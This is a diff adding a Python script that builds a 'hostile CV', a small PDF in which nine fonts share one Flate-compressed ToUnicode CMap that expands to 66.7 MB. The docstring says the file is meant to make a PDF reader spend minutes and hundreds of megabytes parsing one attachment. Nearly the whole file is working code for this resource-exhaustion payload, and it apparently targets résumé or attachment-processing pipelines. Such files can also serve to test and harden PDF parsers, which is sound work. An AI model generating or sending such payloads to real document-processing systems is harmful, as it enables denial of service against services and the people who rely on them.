@@ -1,0 +1,99 @@
+#!/usr/bin/env python3
+"""Writes a hostile CV: a small PDF whose fonts share one huge ToUnicode CMap.
+
+    pdf_fonts.py OUTDIR
+
+OUTDIR/pdf_fonts.pdf has three pages; each page names three fonts of its own, and all nine
+name one ToUnicode stream of 66.7 MB of CMap text (one real entry, then lines that no block
+holds), Flate-compressed to about 190 KB. A reader that decodes and parses that stream for
+every font, on every page, spends minutes and hundreds of MB on one attachment.
+"""
+
+from __future__ import annotations
+
+import pathlib
+import sys
+import zlib
+
+CMAP_BYTES = 66_700_000
+FONTS_PER_PAGE = 3
+PAGES = 3
+
+
+def cmap_stream() -> bytes:
+    head = (
+        b"/CIDInit /ProcSet findresource begin\n12 dict begin\nbegincmap\n"
+        b"1 begincodespacerange\n<00> <FF>\nendcodespacerange\n"
+        b"1 beginbfchar\n<41> <0061>\nendbfchar\n"
+    )
+    tail = b"endcmap\nCMapName currentdict /CMap defineresource pop\nend\nend\n"
+    # A few lines over and over (about 190 KB compressed); they stand outside every block.
+    block = b"".join(b"<%04X> <%04X>\n" % (i, (i * 7919) & 0xFFFF) for i in range(4)) * 1024
+    compressor = zlib.compressobj(9)
+    out = [compressor.compress(head)]
+    left = CMAP_BYTES - len(head) - len(tail)
+    while left > 0:
+        piece = block[: min(left, len(block))]
+        out.append(compressor.compress(piece))
+        left -= len(piece)
+    out.append(compressor.compress(tail))
+    out.append(compressor.flush())
+    return b"".join(out)
+
+
+def build() -> bytes:
+    objects: dict[int, bytes] = {}
+    data = cmap_stream()
+    objects[3] = b"<< /Filter /FlateDecode /Length %d >>\nstream\n" % len(data) + data + b"\nendstream"
+    kids = []
+    number = 4
+    for _ in range(PAGES):
+        fonts = []
+        content = b"BT"
+        for f in range(1, FONTS_PER_PAGE + 1):
+            objects[number] = b"<< /Type /Font /Subtype /TrueType /BaseFont /Arial /ToUnicode 3 0 R >>"
+            fonts.append(b"/F%d %d 0 R" % (f, number))
+            content += b" /F%d 12 Tf 72 %d Td (A) Tj" % (f, 700 - 20 * f)
+            number += 1
+        content += b" ET"
+        objects[number] = b"<< /Length %d >>\nstream\n" % len(content) + content + b"\nendstream"
+        contents = number
+        number += 1
+        objects[number] = (
+            b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Resources << /Font << "
+            + b" ".join(fonts)
+            + b" >> >> /Contents %d 0 R >>" % contents
+        )
+        kids.append(b"%d 0 R" % number)
+        number += 1
+    objects[1] = b"<< /Type /Catalog /Pages 2 0 R >>"
+    objects[2] = b"<< /Type /Pages /Kids [" + b" ".join(kids) + b"] /Count %d >>" % PAGES
+
+    out = bytearray(b"%PDF-1.7\n%\xe2\xe3\xcf\xd3\n")
+    offsets = {}
+    for n in sorted(objects):
+        offsets[n] = len(out)
+        out += b"%d 0 obj\n" % n + objects[n] + b"\nendobj\n"
+    size = max(objects) + 1
+    xref = len(out)
+    out += b"xref\n0 %d\n0000000000 65535 f \n" % size
+    for n in range(1, size):
+        out += b"%010d 00000 n \n" % offsets[n]
+    out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (size, xref)
+    return bytes(out)
+
+
+def main() -> int:
+    if len(sys.argv) != 2:
+        print(__doc__.strip(), file=sys.stderr)
+        return 2
+    outdir = pathlib.Path(sys.argv[1])
+    outdir.mkdir(parents=True, exist_ok=True)
+    target = outdir / "pdf_fonts.pdf"
+    target.write_bytes(build())
+    print(f"{target} {target.stat().st_size} bytes")
+    return 0
+
+
+if __name__ == "__main__":
+    sys.exit(main())
